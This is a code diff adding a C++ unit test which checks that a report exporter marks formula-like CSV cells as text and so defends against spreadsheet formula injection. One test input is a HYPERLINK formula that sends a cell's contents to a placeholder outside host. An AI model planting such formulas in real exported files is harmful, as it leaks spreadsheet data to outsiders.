@@ -238,6 +238,29 @@ TEST_F(Export, AsciiIsDelimitedLatin1ForPrograms) {
   EXPECT_EQ(slurp(file).find("\xC3"), std::string::npos);  // no UTF-8 left in the file
 }
 
+// A text a spreadsheet would run as a formula is marked as text; numbers keep their sign.
+TEST_F(Export, DelimitedTextCellsThatLookLikeFormulasAreMarkedAsText) {
+  column(7, "Descripción", "@S60");
+  column(11, "Saldo Final", "@n(21.2)");
+  options({"7,11,", ";", "Spanish", "", "1", "", "11", "ASCII|", "REPORT"});
+  line({{7, "=HYPERLINK(\"http://x.example/?\"&A1,\"Ver\")"}, {11, "-5.5"}});
+  line({{7, "+1+2"}, {11, "+3"}});
+  line({{7, "-2+3"}, {11, "=1+1"}});
+  line({{7, "@SUM(A1:A9)"}, {11, "0"}});
+  line({{7, "Caja - Bancos"}, {11, "1e3"}});
+  for (const char* name : {"formulas.csv", "formulas.txt"}) {
+    SCOPED_TRACE(name);
+    ASSERT_EQ(exportTo(dir_ / name, "ASCII").result, ExportOutcome::Result::Written);
+    EXPECT_EQ(utf8FromLatin1(slurp(dir_ / name)),
+              "Descripción;Saldo Final\r\n"
+              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Ver\"\")\";-5.50\r\n"
+              "'+1+2;3.00\r\n"
+              "'-2+3;'=1+1\r\n"
+              "'@SUM(A1:A9);0.00\r\n"
+              "Caja - Bancos;1000.00\r\n");
+  }
+}
+
 TEST_F(Export, HtmlShowsValuesAsTheReportPrintsThem) {
   trialBalance();
   const fs::path file = dir_ / "balance.html";
